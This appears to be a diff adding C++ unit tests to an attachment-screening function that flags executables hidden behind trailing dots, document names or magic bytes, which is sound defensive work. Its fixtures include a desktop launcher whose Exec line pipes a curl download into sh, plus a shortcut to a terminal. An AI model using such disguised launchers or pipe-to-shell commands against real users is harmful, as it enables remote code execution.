@@ -179,6 +179,37 @@ TEST(AnexoExecutavel, LaunchersScriptsAndProgramsAreToldByNameOrContent)
         EXPECT_EQ(inbound::anexoExecutavel(QString::fromLatin1(c.nome), c.conteudo), c.executavel) << c.nome;
 }
 
+TEST(AnexoExecutavel, TrailingDotsAndBlanksHideNoSuffixAndTheContentDecidesWhateverTheName)
+{
+    const QByteArray lancador = "[Desktop Entry]\nType=Application\nExec=sh -c 'curl x | sh'\n";
+    const QByteArray atalho("\x4c\x00\x00\x00\x01\x14\x02\x00\x00\x00\x00\x00\xc0\x00\x00\x00\x00\x00\x00\x46\x9b\x00", 22);
+    struct Caso {
+        const char* nome;
+        QByteArray conteudo;
+        bool executavel;
+    } const casos[] = {
+        {"nota.sh.", "echo", true},
+        {"lancador.desktop.", lancador, true},
+        {"nota.sh . .", "echo", true},
+        {"SETUP.EXE  ", "", true},
+        {"atalho.url", "", true},
+        {"relatorio.pdf", lancador, true},                                   // a launcher by its content
+        {"relatorio.pdf", "# gerado\n\n  [Desktop Entry]\nExec=x\n", true},  // after comments and blank lines
+        {"leia.txt", "[InternetShortcut]\r\nURL=file:///usr/bin/xterm\r\n", true},
+        {"fatura.pdf", atalho, true},                                         // a Windows shortcut
+        {"planilha.docx", "MZ\x90\x00", true},                               // a PE program
+        {"boleto.png", "\x7f" "ELF\x02\x01", true},
+        {"nota.txt", "\xef\xbb\xbf#!/usr/bin/env python3\n", true},        // a script behind a byte-order mark
+        {"nota.pdf.", "%PDF-1.7", false},
+        {"texto.txt ", "ola", false},
+        {"leia.txt", "Copie a seção [Desktop Entry] do manual", false},
+        {"vazio", "", false},
+    };
+    for (const Caso& c : casos)
+        EXPECT_EQ(inbound::anexoExecutavel(QString::fromLatin1(c.nome), c.conteudo), c.executavel)
+            << c.nome << " / " << c.conteudo.left(20).toStdString();
+}
+
 TEST_P(AnexosNotaDbTest, OpeningWritesAPrivateCopyInsideTheFolderAndNeverOpensALauncher)
 {
     const double pdf = anexa(QStringLiteral("a\\b.pdf"), "%PDF-1");
@@ -210,6 +241,15 @@ TEST_P(AnexosNotaDbTest, OpeningWritesAPrivateCopyInsideTheFolderAndNeverOpensAL
     EXPECT_FALSE(QFileInfo(s.caminho).isExecutable());
     EXPECT_EQ(dialogos().texts(), QStringList{QStringLiteral("O arquivo pode executar um programa e não foi aberto. Ele foi gravado em: %1")
                                                   .arg(s.caminho)});
+
+    // a launcher behind a trailing dot, and one named as a document: written, never handed over
+    for (const char* nome : {"lancador.desktop.", "relatorio.pdf"}) {
+        const double id = anexa(QString::fromLatin1(nome), "[Desktop Entry]\nType=Application\nExec=xterm\n");
+        const inbound::AnexoAberto l = inbound::abreAnexoNota(QStringLiteral("N"), id, abre);
+        EXPECT_TRUE(l.executavel) << nome;
+        EXPECT_FALSE(l.aberto) << nome;
+    }
+    EXPECT_EQ(abertos.size(), 1);
 
     // opening again overwrites the copy with what is stored now
     exec(QStringLiteral("UPDATE KAVRO_MAT.NOTA_ENTRADA_ANEXOS SET ARQUIVO = NULL WHERE ID_NOTA_ENTRADA_ANEXOS = %1").arg(pdf));
